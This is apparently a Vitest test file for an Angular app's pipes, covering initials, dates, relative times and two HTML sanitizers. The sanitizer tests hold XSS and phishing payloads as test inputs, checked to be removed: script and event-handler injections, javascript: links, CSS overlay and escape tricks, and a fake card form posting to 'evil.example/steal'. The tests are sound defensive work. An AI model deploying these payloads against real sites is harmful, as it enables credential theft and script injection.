import { TestBed } from '@angular/core/testing';
import { DomSanitizer } from '@angular/platform-browser';
import { LanguageService } from '../language.service';
import { DateFormatPipe } from './date-format.pipe';
import { InitialPipe } from './initial.pipe';
import { MemberHtmlPipe, cleanMemberHtml } from './member-html.pipe';
import {
  EMBED_SANDBOX,
  OWN_ORIGIN_SANDBOX,
  SafeHtmlPipe,
  cleanHtml,
  embedSandbox,
} from './safe-html.pipe';
import { TimesagoPipe } from './timesago.pipe';

function inLanguage<T>(language: string, make: () => T): T {
  TestBed.configureTestingModule({
    providers: [{ provide: LanguageService, useValue: { language: () => language } }],
  });
  return TestBed.runInInjectionContext(make);
}

describe('InitialPipe', () => {
  it.each([
    ['open event', 'OE'],
    ['event', 'E'],
    ['open big event', 'OB'],
    [' event', 'E'],
    ['', ''],
    [null, ''],
    [undefined, ''],
    ['a  b', 'A'],
  ])('%j gives %j', (name, expected) => {
    expect(new InitialPipe().transform(name)).toBe(expected);
  });
});

describe('SafeHtmlPipe', () => {
  it('keeps inline styles and markup', () => {
    const html = cleanHtml('<p style="color: red; text-align: center">Hi <b>there</b></p>');
    expect(html).toContain('style="color: red; text-align: center"');
    expect(html).toContain('<b>there</b>');
  });

  const parse = (html: string) => {
    const box = document.createElement('div');
    box.innerHTML = cleanHtml(html);
    return box;
  };

  it.each([
    ['a script', '<p>x</p><script>alert(1)</script>', /script|alert/],
    ['an event handler', '<img src="a.png" onerror="alert(1)">', /onerror|alert/],
    ['a javascript: link', '<a href="javascript:alert(1)">go</a>', /javascript:/],
    ['a data: link', '<a href="data:text/html,<b>x</b>">go</a>', /href/],
    ['a style sheet', '<style>ion-app{display:none}</style><p>x</p>', /<style|display/],
    [
      'a fake card form',
      '<form action="https://evil.example/steal" method="post"><input name="card"><select><option>1</option></select><textarea></textarea><button>Pay</button></form>',
      /<form|<input|<select|<textarea|<button|evil\.example/,
    ],
    [
      'a fixed overlay',
      '<div style="position: fixed; inset: 0; z-index: 9999">Log in again</div>',
      /position|z-index/,
    ],
    ['an escaped position', '<div style="posit\\69 on: fixed">x</div>', /fixed/],
    ['a frame from plain http', '<iframe src="http://video.example/embed/1"></iframe>', /iframe/],
    [
      'a frame with inline content',
      '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
      /iframe|alert/,
    ],
    ['a javascript: frame', '<iframe src="javascript:alert(1)"></iframe>', /iframe|alert/],
  ])('drops %s', (_, html, forbidden) => {
    expect(cleanHtml(html)).not.toMatch(forbidden);
  });

  it.each([
    [
      'formatting',
      '<h3>Day <em>one</em></h3><ul><li><b>Keynote</b></li></ul><table><tbody><tr><td>09:00</td></tr></tbody></table>',
    ],
    ['a picture', '<img src="https://cdn.example/stage.jpg" alt="Stage" width="200">'],
    [
      'harmless styles',
      '<p style="color: red; background-position: center; margin-top: 4px">x</p>',
    ],
  ])('keeps %s as written', (_, html) => {
    expect(cleanHtml(html)).toBe(html);
  });

  it('keeps the rest of a style once position and z-index are gone', () => {
    const p = parse(
      '<p style="color: blue; position: absolute; z-index: 3; top: 0">x</p>',
    ).querySelector('p')!;
    expect(p.style.color).toBe('blue');
    expect(p.style.position).toBe('');
    expect(p.style.zIndex).toBe('');
  });

  it.each([
    ['https://moventix.example/agenda', true],
    ['http://moventix.example/agenda', true],
    ['mailto:a@b.example', false],
    ['vbscript:msgbox(1)', false],
  ])('a link to %s is kept as a link: %s, opened in a new window without opener', (href, kept) => {
    const a = parse(`<a href="${href}" target="_self">more</a>`).querySelector('a')!;
    expect(a.textContent).toBe('more');
    if (kept) {
      expect(a.getAttribute('href')).toBe(href);
      expect(a.getAttribute('target')).toBe('_blank');
      expect(a.getAttribute('rel')).toBe('noopener noreferrer');
    } else {
      expect(a.hasAttribute('href')).toBe(false);
    }
  });

  it('keeps an https video embed in a sandboxed frame, its own permissions dropped', () => {
    const frame = parse(
      '<iframe src="https://www.youtube.com/embed/abc" width="560" height="315" allowfullscreen sandbox="allow-top-navigation allow-forms" name="x" allow="camera"></iframe>',
    ).querySelector('iframe')!;
    expect(frame.getAttribute('src')).toBe('https://www.youtube.com/embed/abc');
    expect(frame.getAttribute('width')).toBe('560');
    expect(frame.hasAttribute('allowfullscreen')).toBe(true);
    expect(frame.getAttribute('sandbox')).toBe(EMBED_SANDBOX);
    expect(frame.getAttribute('allow')).not.toContain('camera');
    expect(frame.hasAttribute('name')).toBe(false);
  });

  it.each([
    ['a transform', 'color: red; transform: translateY(-400px)', 'color: red'],
    ['a prefixed transform', '-webkit-transform: scale(40); color: red', 'color: red'],
    ['a translate', 'translate: 0 -100vh; font-weight: bold', 'font-weight: bold'],
    ['a scale', 'scale: 40', null],
    ['an inset', 'inset: 0; color: red', 'color: red'],
    ['a logical inset', 'inset-block-start: 0; color: red', 'color: red'],
    ['offsets', 'top: 0; left: -10px; right: 0; bottom: 0; color: red', 'color: red'],
    ['upper-case offsets', 'TOP: 0; Color: red', 'Color: red'],
    ['a negative margin', 'margin-top: -300px; color: red', 'color: red'],
    ['a negative margin in a list', 'margin: 0 0 -9999px 0; color: red', 'color: red'],
    ['a logical negative margin', 'margin-block-start: -5em', null],
    ['a computed margin', 'margin-top: calc(0px - 100vh); color: red', 'color: red'],
    ['a margin from a variable', '--m: -100vh; margin-top: var(--m)', '--m: -100vh'],
    ['a motion path', 'offset-path: path("M0 0 L0 -500"); color: red', 'color: red'],
    ['a comment inside a name', 'posi/**/tion: fixed; color: red', null],
  ])('drops %s from a style attribute', (_, style, kept) => {
    const el = parse(`<p style='${style}'>x</p>`).querySelector('p')!;
    expect(el.getAttribute('style')).toBe(kept);
  });

  it.each([
    ['margins', 'margin: 0 auto; margin-bottom: 12px; margin-left: 1.5em'],
    ['a margin with importance', 'margin-top: 8px !important'],
  ])('keeps non-negative %s as written', (_, style) => {
    expect(parse(`<p style="${style}">x</p>`).querySelector('p')!.getAttribute('style')).toBe(style);
  });

  it.each([
    ['another https origin', 'https://www.youtube.com/embed/abc', 'https://app.example', EMBED_SANDBOX],
    ['the app\'s own origin', 'https://app.example/demo/video', 'https://app.example', OWN_ORIGIN_SANDBOX],
    ['the app\'s origin with its port spelled out', 'https://app.example:443/x', 'https://app.example', OWN_ORIGIN_SANDBOX],
    ['a lookalike host', 'https://app.example.evil.test/x', 'https://app.example', EMBED_SANDBOX],
  ])('a frame from %s gets the sandbox %j', (_, src, own, sandbox) => {
    expect(embedSandbox(src, own)).toBe(sandbox);
  });

  it('a frame of the page\'s own origin loses the same-origin right in the cleaned markup', () => {
    const own = `https://${location.host || 'app.example'}`;
    const base = document.createElement('base');
    base.href = `${own}/`;
    document.head.appendChild(base);
    const origin = vi.spyOn(window, 'location', 'get').mockReturnValue({
      ...window.location,
      origin: own,
    } as Location);
    try {
      const frame = parse(`<iframe src="${own}/embed/1"></iframe>`).querySelector('iframe')!;
      expect(frame.getAttribute('sandbox')).toBe(OWN_ORIGIN_SANDBOX);
      expect(frame.getAttribute('sandbox')).not.toContain('allow-same-origin');
    } finally {
      origin.mockRestore();
      base.remove();
    }
  });

  it('hands the cleaned text to the sanitizer as trusted', () => {
    const pipe = inLanguage('en', () => new SafeHtmlPipe());
    const trust = vi.spyOn(TestBed.inject(DomSanitizer), 'bypassSecurityTrustHtml');
    pipe.transform('<p style="color:red" onclick="x()">a</p>');
    expect(trust).toHaveBeenCalledWith('<p style="color:red">a</p>');
  });
});

describe('MemberHtmlPipe', () => {
  const parse = (html: string) => {
    const box = document.createElement('div');
    box.innerHTML = cleanMemberHtml(html);
    return box;
  };

  it.each([
    ['bold and italics', '<p>Hi <b>all</b>, <i>see</i> <em>you</em> <strong>soon</strong></p>'],
    ['line breaks', 'first line<br>second line'],
    ['a list', '<ul><li>one</li><li>two</li></ul>'],
  ])('keeps %s as written', (_, html) => {
    expect(cleanMemberHtml(html)).toBe(html);
  });

  it.each([
    ['a picture', '<p>x<img src="https://tracker.example/pixel.gif"></p>', '<p>x</p>'],
    ['a picture set', '<picture><source srcset="https://t.example/a.png"></picture>y', 'y'],
    ['a frame', '<iframe src="https://video.example/embed/1"></iframe>z', 'z'],
    ['a video', '<video src="https://t.example/v.mp4" poster="https://t.example/p.png"></video>v', 'v'],
    ['styles and classes', '<b style="color:red" class="ion-page" id="x">b</b>', '<b>b</b>'],
    ['a style sheet', '<style>ion-app{display:none}</style>s', 's'],
    ['a script', '<script>alert(1)</script>t', 't'],
    ['an event handler', '<b onclick="alert(1)">b</b>', '<b>b</b>'],
    ['a form', '<form action="https://evil.example"><input name="pin"><button>Go</button></form>f', 'Gof'],
    ['data attributes', '<span data-test="post" aria-hidden="true">s</span>', '<span>s</span>'],
    ['a table', '<table><tr><td>c</td></tr></table>', 'c'],
    ['a heading', '<h1>BIG</h1>', 'BIG'],
    ['a background picture', '<div background="https://t.example/b.png">d</div>', '<div>d</div>'],
    ['a vector picture', '<svg><image href="https://t.example/s.png"></image></svg>g', 'g'],
  ])('drops %s', (_, html, cleaned) => {
    expect(cleanMemberHtml(html)).toBe(cleaned);
  });

  it.each([
    ['https://example.com/agenda', true],
    ['HTTP://example.com/', true],
    ['javascript:alert(1)', false],
    ['data:text/html,<b>x</b>', false],
    ['mailto:a@b.example', false],
    ['/login', false],
    ['//evil.example/login', false],
  ])('a link to %s keeps its address: %s, opened in a new window without opener', (href, kept) => {
    const a = parse(`<a href="${href}" target="_self" title="t">more</a>`).querySelector('a')!;
    expect(a.textContent).toBe('more');
    expect(a.hasAttribute('title')).toBe(false);
    if (kept) {
      expect(a.getAttribute('href')).toBe(href);
      expect(a.getAttribute('target')).toBe('_blank');
      expect(a.getAttribute('rel')).toBe('noopener noreferrer');
    } else {
      expect(a.hasAttribute('href')).toBe(false);
      expect(a.hasAttribute('target')).toBe(false);
    }
  });

  it('hands the cleaned text to the sanitizer as trusted', () => {
    const pipe = TestBed.runInInjectionContext(() => new MemberHtmlPipe());
    const trust = vi.spyOn(TestBed.inject(DomSanitizer), 'bypassSecurityTrustHtml');
    pipe.transform('<p class="x">a<img src="https://t.example/p.gif"></p>');
    expect(trust).toHaveBeenCalledWith('<p>a</p>');
  });
});

describe('DateFormatPipe', () => {
  it.each([
    ['en', 'LL', 'January 5, 2027'],
    ['id', 'LL', '5 Januari 2027'],
    ['en', 'LT', '2:30 PM'],
    ['id', 'LT', '14.30'],
    ['en', 'DD', '05'],
  ])('in %s, %s gives %s', (language, code, expected) => {
    const pipe = inLanguage(language, () => new DateFormatPipe());
    expect(pipe.transform('2027-01-05 14:30:00', code)).toBe(expected);
  });

  it('gives nothing for a missing or unreadable date', () => {
    const pipe = inLanguage('en', () => new DateFormatPipe());
    expect(pipe.transform(null, 'LL')).toBe('');
    expect(pipe.transform('soon', 'LL')).toBe('');
  });
});

describe('TimesagoPipe', () => {
  afterEach(() => vi.useRealTimers());

  it.each([
    ['en', '2027-01-01 07:00:00', '3 hours ago'],
    ['id', '2027-01-01 07:00:00', '3 jam yang lalu'],
    ['en', '2027-01-01 09:59:30', 'a few seconds ago'],
    ['en', '2026-12-29 10:00:00', '3 days ago'],
  ])('in %s, %s seen at 10:00 UTC+7 is %s', (language, text, phrase) => {
    vi.useFakeTimers({ toFake: ['Date'] });
    vi.setSystemTime(Date.UTC(2027, 0, 1, 3, 0, 0)); // 10:00 in UTC+7
    const pipe = inLanguage(language, () => new TimesagoPipe());
    expect(pipe.transform(text)).toBe(phrase);
  });

  it('gives nothing for an unreadable value', () => {
    expect(inLanguage('en', () => new TimesagoPipe()).transform('yesterday')).toBe('');
  });
});
